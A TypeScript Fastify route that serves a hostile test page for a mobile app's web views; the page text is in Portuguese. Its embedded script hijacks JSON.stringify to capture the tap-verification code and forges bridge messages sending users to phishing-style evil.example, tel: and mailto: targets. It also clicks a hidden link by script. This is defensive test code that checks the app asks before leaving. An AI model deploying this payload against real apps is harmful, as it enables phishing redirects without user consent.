import type { FastifyInstance } from 'fastify';

import { contentSecurityPolicy, newNonce, page } from '../lib/html';
import { sendHtml } from '../lib/http';

export const FORGED_TAP_PATH = '/test-pages/forged-tap';

/** Where the page tries to send the user, as a phishing page would. */
export const FORGED_DESTINATIONS = [
  'https://login.evil.example/conta',
  'tel:+5511900001111',
  'mailto:golpe@evil.example',
] as const;

/**
 * A hostile page for the app's web views: it replaces `JSON.stringify` before the user's first
 * real tap, reads the code that the view's tap script sends with it, and then posts taps of its
 * own with that code; it also clicks a link to another site by script, which iOS reports as a
 * tap. The app must open none of them without asking the user.
 */
const SCRIPT = `(function () {
  var stringify = JSON.stringify;
  var destinations = ${JSON.stringify(FORGED_DESTINATIONS)};
  var forged = false;
  function post(text) {
    if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(text);
  }
  function forge(key, code) {
    destinations.forEach(function (url) {
      var message = {};
      message[key] = code;
      message.url = url;
      post(stringify(message));
    });
  }
  JSON.stringify = function (value) {
    var text = stringify.apply(JSON, arguments);
    if (!forged && value && typeof value === 'object' && typeof value.url === 'string') {
      var keys = Object.keys(value).filter(function (key) {
        return key !== 'url' && typeof value[key] === 'string';
      });
      if (keys.length === 1) {
        forged = true;
        var code = value[keys[0]];
        setTimeout(function () { forge(keys[0], code); }, 0);
      }
    }
    return text;
  };
  var out = document.getElementById('clicked-by-script');
  if (out) out.click();
})();`;

export function forgedTapRoutes(app: FastifyInstance): void {
  app.get(FORGED_TAP_PATH, async (_request, reply) => {
    const nonce = newNonce();
    reply.header('content-security-policy', contentSecurityPolicy(nonce));
    const body = `<section class="card">
  <h1>Página de teste hostil</h1>
  <p class="muted">Esta página tenta tirar você do app sem pedir: o app deve perguntar antes de abrir qualquer endereço fora dele.</p>
  <p><a id="menu" href="https://cardapio.example/">Ver o cardápio</a></p>
  <a id="clicked-by-script" href="${FORGED_DESTINATIONS[0]}" hidden>Entrar</a>
</section>`;
    return sendHtml(
      reply,
      200,
      page({ title: 'Página de teste hostil', body, script: SCRIPT, nonce }),
    );
  });
}
